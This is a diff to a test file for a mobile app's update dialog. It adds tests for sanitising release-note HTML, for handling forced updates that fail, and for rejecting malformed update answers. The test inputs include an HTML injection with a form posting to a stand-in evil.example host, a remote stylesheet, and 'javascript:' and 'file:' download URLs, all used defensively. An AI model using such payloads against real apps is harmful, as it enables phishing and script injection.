@@ -64,6 +64,36 @@ describe('UpdateDialog', () => {
     expect(notes.innerHTML).not.toMatch(/onerror|script/);
   });
 
+  it('keeps style sheets and form controls of the release notes out of the app', () => {
+    const dialog = showDialog({
+      description:
+        '<style>body{display:none}</style><p>说明</p><form action="https://evil.example/x"><input name="p"><button>发送</button></form><link rel="stylesheet" href="https://evil.example/a.css">',
+    });
+    const notes = dialog.querySelector('.update-notes') as HTMLElement;
+    expect(notes).toHaveTextContent('说明');
+    expect(notes.querySelector('style, form, input, button, link')).toBeNull();
+    expect(document.querySelectorAll('style').length).toBe(document.head.querySelectorAll('style').length);
+  });
+
+  it.each<[string, () => FakePackageInstaller | WebPackageInstaller]>([
+    ['no installer in this build', () => new WebPackageInstaller()],
+    [
+      'a package that fails its check',
+      () => {
+        const rejecting = new FakePackageInstaller();
+        rejecting.valid = false;
+        return rejecting;
+      },
+    ],
+  ])('a forced update that cannot be installed (%s) offers a way on into the app', async (_name, make) => {
+    setPackageInstaller(make());
+    showDialog({ forceUpdate: 0 });
+    expect(screen.queryByRole('button', { name: '关闭' })).toBeNull();
+    fireEvent.click(screen.getByRole('button', { name: '立即更新' }));
+    fireEvent.click(await screen.findByRole('button', { name: '关闭' }));
+    expect(screen.queryByRole('dialog', { name: '发现新版本' })).toBeNull();
+  });
+
   it('downloads with a progress bar, checks the package and hands it to the installer', async () => {
     fakePlatform.delay(SAMPLE_PACKAGE_PATH, 150);
     showDialog();
@@ -171,6 +201,27 @@ describe('UpdateDialog', () => {
     // An answer without the flag keeps the way out open.
     [undefined, 1],
   ])('reads forceUpdate %s of an answer as %s', (forceUpdate, expected) => {
-    expect(updateDialogPropsFrom({ version: '2.4.0', description: '', downloadUrl: 'https://a/b.apk', forceUpdate }).forceUpdate).toBe(expected);
+    expect(updateDialogPropsFrom({ version: '2.4.0', description: '', downloadUrl: 'https://a/b.apk', forceUpdate })?.forceUpdate).toBe(expected);
+  });
+
+  it.each<[string, unknown, boolean]>([
+    ['a version and an https address', { version: '2.4.0', downloadUrl: 'https://a/b.apk', forceUpdate: 0 }, true],
+    ['an http address', { version: '2.4.0', downloadUrl: 'http://a/b.apk' }, true],
+    ['no version', { downloadUrl: 'https://a/b.apk', forceUpdate: 0 }, false],
+    ['an empty version', { version: '  ', downloadUrl: 'https://a/b.apk' }, false],
+    ['a version that is a record', { version: { v: 1 }, downloadUrl: 'https://a/b.apk' }, false],
+    ['no download address', { version: '2.4.0', forceUpdate: 0 }, false],
+    ['a javascript: address', { version: '2.4.0', downloadUrl: 'javascript:alert(1)' }, false],
+    ['a file: address', { version: '2.4.0', downloadUrl: 'file:///sdcard/x.apk' }, false],
+    ['a relative address', { version: '2.4.0', downloadUrl: '/x.apk' }, false],
+    ['null', null, false],
+    ['a list', [], false],
+  ])('an update answer with %s opens a dialog: %s', (_name, answer, opens) => {
+    render(<App home={<div>页面</div>} />);
+    act(() => {
+      void UpdateDialog.show(updateDialogPropsFrom(answer));
+    });
+    expect(screen.queryAllByRole('dialog', { name: '发现新版本' })).toHaveLength(opens ? 1 : 0);
+    expect(appNavigator.entries.some((e) => e.name === 'UpdateDialog')).toBe(opens);
   });
 });
